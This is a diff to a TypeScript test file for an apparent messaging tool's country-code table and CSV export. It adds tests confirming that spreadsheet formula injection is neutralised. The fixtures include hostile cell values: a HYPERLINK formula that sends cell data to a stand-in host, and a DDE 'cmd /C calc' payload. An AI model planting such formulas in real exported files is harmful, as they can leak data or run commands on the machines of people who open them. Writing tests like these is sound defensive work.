@@ -4,7 +4,9 @@ import { adaptacionPanel, avisoPanel, type MotorPanel } from './adaptacion.ts';
 import { escribirCsv, filasPlantilla, nombrePlantilla, TIPO_CSV } from './csv.ts';
 import { RAZONES, reasonText } from './estados.ts';
 import { contenidoInforme, hayInforme, nombreInforme } from './informe.ts';
-import { bandera, COUNTRIES, isoInicialAjustes, paisInicialPanel, prefijoDeIso, textoPais } from './paises.ts';
+import { getCountryCallingCode, isSupportedCountry, type CountryCode } from 'libphonenumber-js/max';
+import metadatos from 'libphonenumber-js/metadata.max.json';
+import { bandera, COUNTRIES, isoInicialAjustes, paisDeValor, paisInicialPanel, prefijoDeIso, textoPais } from './paises.ts';
 import { esperaAlAzar, estimateMinutes, idRitmo, PACES } from './ritmos.ts';
 
 const es = STRINGS.es!;
@@ -16,9 +18,25 @@ describe('COUNTRIES', () => {
     expect(new Set(COUNTRIES.map((p) => p.iso)).size).toBe(68);
     const nombres = COUNTRIES.map((p) => p.nombre);
     expect([...nombres].sort((a, b) => a.localeCompare(b, 'es'))).toEqual(nombres);
-    expect(COUNTRIES.filter((p) => p.prefijo === '1').map((p) => p.iso)).toEqual(['CA', 'US']);
-    expect(COUNTRIES.every((p) => /^[A-Z]{2}$/.test(p.iso) && /^\d{1,4}$/.test(p.prefijo))).toBe(true);
-    expect(COUNTRIES.find((p) => p.iso === 'DO')?.prefijo).toBe('1809');
+    expect(COUNTRIES.filter((p) => p.prefijo === '1').map((p) => p.iso)).toEqual(['CA', 'US', 'DO']);
+    expect(COUNTRIES.every((p) => /^[A-Z]{2}$/.test(p.iso) && /^\d{1,3}$/.test(p.prefijo))).toBe(true);
+  });
+
+  it('gives every row the calling code the phone library gives its country', () => {
+    const distintos = COUNTRIES.filter((p) => !isSupportedCountry(p.iso) || getCountryCallingCode(p.iso as CountryCode) !== p.prefijo);
+    expect(distintos.map((p) => `${p.iso} +${p.prefijo}`)).toEqual([]);
+  });
+
+  it('reads old stored digits as the main country of that code, and ISO codes as themselves', () => {
+    // The main country of each code of the table, as the library's metadata orders them.
+    const principales = metadatos.country_calling_codes as Record<string, string[]>;
+    for (const p of COUNTRIES) {
+      const principal = principales[p.prefijo]!.find((iso) => COUNTRIES.some((q) => q.iso === iso))!;
+      expect([p.prefijo, paisDeValor(p.prefijo).iso]).toEqual([p.prefijo, principal]);
+      expect(paisDeValor(p.iso).iso).toBe(p.iso);
+    }
+    expect(['1809', '+1 809', '1829', '1849', 'do', '', null, 'x', '999'].map((v) => paisDeValor(v).iso)).toEqual(['DO', 'DO', 'DO', 'DO', 'DO', 'ES', 'ES', 'ES', 'ES']);
+    expect([paisDeValor('1').iso, paisDeValor('7').iso, paisDeValor('44').iso]).toEqual(['US', 'RU', 'GB']);
   });
 
   it('writes the option text with the flag, two blanks each side of the name', () => {
@@ -40,7 +58,7 @@ describe('COUNTRIES', () => {
   });
 
   it('gives the prefix of a settings choice, Spain for an unknown code', () => {
-    expect([prefijoDeIso('DO'), prefijoDeIso('US'), prefijoDeIso('XX'), prefijoDeIso(null)]).toEqual(['1809', '1', '34', '34']);
+    expect([prefijoDeIso('DO'), prefijoDeIso('US'), prefijoDeIso('XX'), prefijoDeIso(null)]).toEqual(['1', '1', '34', '34']);
   });
 });
 
@@ -74,6 +92,21 @@ describe('PACES and estimateMinutes', () => {
 describe('files', () => {
   it('writes the mark, ";", doubled quotes, empty fields, CR LF and no final break', () => {
     expect(escribirCsv([['a', 'b"c'], ['', null], ['x;y', undefined]])).toBe('\ufeff"a";"b""c"\r\n"";""\r\n"x;y";""');
+  });
+
+  it.each([
+    ['=HYPERLINK("http://x.example/?"&A1;"pulsa")', `"'=HYPERLINK(""http://x.example/?""&A1;""pulsa"")"`],
+    ['+34600111222', `"'+34600111222"`], // a phone with its plus stays readable
+    ['-2+3', `"'-2+3"`],
+    ['@SUM(A1:A2)', `"'@SUM(A1:A2)"`],
+    ['\t=1+1', `"'\t=1+1"`],
+    ['\r=1+1', `"'\r=1+1"`],
+    ['Ana =1+1', '"Ana =1+1"'],
+    ['34600111222', '"34600111222"'],
+    ["'ya", `"'ya"`],
+    ['', '""'],
+  ])('neutralises a cell a spreadsheet would run: %j', (celda, escrita) => {
+    expect(escribirCsv([[celda]])).toBe(`\ufeff${escrita}`);
     expect(TIPO_CSV).toBe('text/csv;charset=utf-8');
   });
 
@@ -103,6 +136,8 @@ describe('files', () => {
     expect(contenidoInforme(resultados, columnas, (e) => reasonText(e, (k) => es[k]!))).toBe(
       '\ufeff"phone";"name";"state"\r\n"34600111222";"Ana";"sent"\r\n"34600333444";"";"número no registrado en WhatsApp"\r\n"34600555666";"Luis";"enviado pero sin confirmar (revísalo)"',
     );
+    const hostil = [{ phone: '34600777888', name: '=cmd|"/C calc"!A0', estado: 'sent' as const }, { phone: 'ana', name: '@ana', estado: 'sent' as const }];
+    expect(contenidoInforme(hostil, columnas, (e) => e)).toBe('\ufeff"phone";"name";"state"\r\n"34600777888";"\'=cmd|""/C calc""!A0";"sent"\r\n"ana";"\'@ana";"sent"');
     expect(nombreInforme(Date.UTC(2026, 0, 5, 23, 30))).toBe('envio-2026-01-05.csv');
     expect(nombreInforme(Date.UTC(987, 11, 31))).toBe('envio-0987-12-31.csv');
     expect([hayInforme(resultados.slice(0, 1)), hayInforme(resultados.slice(0, 2))]).toEqual([false, true]);
